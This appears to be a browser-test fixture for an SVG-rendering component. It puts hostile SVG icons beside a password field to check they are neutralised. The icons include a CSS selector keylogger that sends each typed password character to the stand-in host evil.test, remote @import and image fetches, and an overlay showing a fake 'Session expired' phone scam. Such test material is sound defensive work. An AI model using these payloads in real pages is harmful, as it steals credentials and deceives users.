// A sign-in form with application-data icons beside its password field, for the browser test.
// "?icons=plain" draws harmless icons in the same places, the layout to compare with; "?icons=fetching"
// leaves out the icon that hides the page, so that the field can be typed into whatever the filter does.
import { useState } from 'react';
import { AppRegistry, Text, TextInput, View } from 'react-native';
import { SvgXml } from '../../src/foundation/resources/SvgXml';

// Another origin that must never hear from the page.
const elsewhere = 'http://evil.test';

const svg = (body: string, rootAttributes = '') =>
  `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 24 24" ${rootAttributes}>` +
  `${body}<path d="M4 4h16v16H4z" fill="currentColor"/></svg>`;

// One rule a character: the field's value attribute ends with it, and the page fetches that address.
const valueThief = [...'abcdefghijklmnopqrstuvwxyz0123456789']
  .map((c) => `input[type=password][value$="${c}"]{background-image:url(${elsewhere}/typed?c=${c})}`)
  .join('');

const hostileIcons = [
  svg(`<style>${valueThief}</style>`),
  svg(`<style>@import url(${elsewhere}/sheet.css);</style>`),
  svg(
    '<style>body *{visibility:hidden}body::before{content:"Session expired: call +1 555 0100";' +
      'display:block;font-size:40px}</style>',
  ),
  svg('', `style="background-image:url(${elsewhere}/root.png)"`),
  svg(`<image href="${elsewhere}/image.png" width="24" height="24"/>`),
  svg(`<image xlink:href="${elsewhere}/xlink.png" width="24" height="24"/>`),
  svg(
    `<filter id="f"><feImage href="${elsewhere}/filter.png"/></filter>` +
      '<rect width="24" height="24" filter="url(#f)"/>',
  ),
  svg(`<use href="${elsewhere}/sprite.svg#icon"/>`),
  svg(`<rect width="24" height="24" fill="url(${elsewhere}/paint.svg#p)"/>`),
  // Harmless markup given a paint from elsewhere as its colour.
  svg('<rect width="24" height="24"/>'),
];

const hostileColours: Record<number, string> = { 9: `url(${elsewhere}/colour.svg#p)` };

const OVERLAY = 2;
const plainIcon = svg('');
const shown = new URLSearchParams(location.search).get('icons');
const iconAt = (index: number) =>
  shown === 'plain' || (shown === 'fetching' && index === OVERLAY) ? plainIcon : hostileIcons[index];

function SignIn() {
  const [password, setPassword] = useState('');
  return (
    <View testID="form" style={{ padding: 24, gap: 12, backgroundColor: '#FFFFFF', flex: 1 }}>
      <Text testID="label">Password</Text>
      <View style={{ flexDirection: 'row', alignItems: 'center', gap: 8 }}>
        <TextInput
          testID="password"
          secureTextEntry
          value={password}
          onChangeText={setPassword}
          style={{ borderWidth: 1, borderColor: '#888888', padding: 8, width: 240 }}
        />
        {hostileIcons.map((_icon, index) => (
          <SvgXml
            key={index}
            testID={`icon-${index}`}
            xml={iconAt(index)}
            width={24}
            height={24}
            color="#2862A1"
            fill={shown === 'plain' ? undefined : hostileColours[index]}
          />
        ))}
      </View>
      <Text testID="after">Forgot your password?</Text>
    </View>
  );
}

const rootTag = document.getElementById('root');
if (!rootTag) throw new Error('the page has no #root element');
AppRegistry.registerComponent('SignIn', () => SignIn);
AppRegistry.runApplication('SignIn', { rootTag });
